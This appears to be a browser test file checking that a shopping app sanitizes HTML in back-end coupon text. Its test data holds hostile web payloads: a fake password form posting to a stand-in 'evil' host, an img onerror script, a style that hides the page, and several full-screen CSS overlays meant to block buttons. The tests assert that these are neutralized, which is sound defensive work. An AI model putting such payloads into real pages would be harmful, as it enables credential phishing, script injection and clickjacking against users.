import assert from 'node:assert/strict';
import { test } from 'node:test';
import { backend, useBrowser } from '../../support/harness';
import { eventually, serveOutsideHosts } from '../../support/app';
import { fixtureUserLogin, homeReply } from '../../support/users';

const suite = useBrowser();

const HOSTILE =
  '<form action="https://evil.lumerafandor.test/x"><input type="password" name="pw">' +
  '<button>Accedi</button></form><style>body { display: none }</style>' +
  '<p id="app-root" style="position: fixed; inset: 0; z-index: 99999; color: red">Spesa minima 40 €</p>' +
  '<a href="https://www.lumerafandor.test/regole">Regolamento</a>' +
  '<img src="x" onerror="window.__markupRan = true">';

test('a coupon text of the back end draws no form, style or overlay, and its link opens outside', async () => {
  const home = structuredClone(homeReply) as { vouchers: { minorText: string }[] };
  home.vouchers[0].minorText = HOSTILE;
  await backend.override({ operation: 'AppHomepage', body: home });
  let opened: string[] = [];
  const { page, context } = await suite.open({
    path: '/home',
    storage: { cardName: 'Carta Vantra', ...fixtureUserLogin },
    prepareContext: async (ctx) => {
      opened = await serveOutsideHosts(ctx);
    },
  });
  const text = page.locator('app-main app-home-coupon .testoMinore');
  await text.locator('a').waitFor();
  assert.equal(await text.locator('form, input, button, style, [id]').count(), 0);
  const placed = await text
    .locator('p')
    .evaluate((p) => [getComputedStyle(p).position, p.style.zIndex, p.style.color]);
  assert.deepEqual(placed, ['static', '', 'red']);
  assert.equal(
    await page.evaluate(() => (window as { __markupRan?: boolean }).__markupRan),
    undefined,
  );
  assert.equal(await page.locator('body').isVisible(), true);

  await page.locator('app-main app-splash').waitFor({ state: 'detached' });
  const popup = context.waitForEvent('page');
  await text.locator('a').click();
  await popup;
  await eventually(() => assert.deepEqual(opened, ['https://www.lumerafandor.test/regole']));
  // The link answered the tap alone: the app stays on its page, the coupon detail does not open.
  assert.equal(new URL(page.url()).pathname, '/home');
});

const COVERS = [
  'display:block; margin-top:-400px; width:100vw; height:100vh; background:#fff; opacity:.99',
  'display:block; margin-top:-400px; width:100vw; height:100vh; background:#fff; filter:opacity(.99)',
  'display:block; margin-top:-400px; width:100vw; height:100vh; background:#fff; will-change:transform',
  'display:block; width:100vw; height:100vh; background:#fff; transform:translateY(-400px)',
];

test('a coupon text styled to cover the page leaves the button beside it in reach', async () => {
  const home = structuredClone(homeReply) as { vouchers: { minorText: string }[] };
  home.vouchers[0].minorText =
    COVERS.map((style) => `<span style="${style}">Spesa minima 40 €</span>`).join('') +
    '<img src="https://cdn.lumerafandor.test/a.svg" width="4000" height="4000">';
  await backend.override({ operation: 'AppHomepage', body: home });
  const { page } = await suite.open({
    path: '/home',
    storage: { cardName: 'Carta Vantra', ...fixtureUserLogin },
    prepareContext: async (ctx) => {
      await serveOutsideHosts(ctx);
    },
  });
  const coupon = page.locator('app-main app-home-coupon');
  const text = coupon.locator('.testoMinore');
  await text.locator('img').waitFor({ state: 'attached' });
  await page.locator('app-main app-splash').waitFor({ state: 'detached' });
  const button = coupon.locator('.btnAttiva').first();
  await button.waitFor();
  const reached = await button.evaluate((b) => {
    const r = b.getBoundingClientRect();
    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
    return hit !== null && b.contains(hit);
  });
  assert.equal(reached, true);
  const [box, picture] = await Promise.all([
    text.evaluate((el) => el.getBoundingClientRect().width),
    text.locator('img').evaluate((el) => el.getBoundingClientRect().width),
  ]);
  assert.ok(picture <= box, `picture ${picture}px in a box of ${box}px`);
});
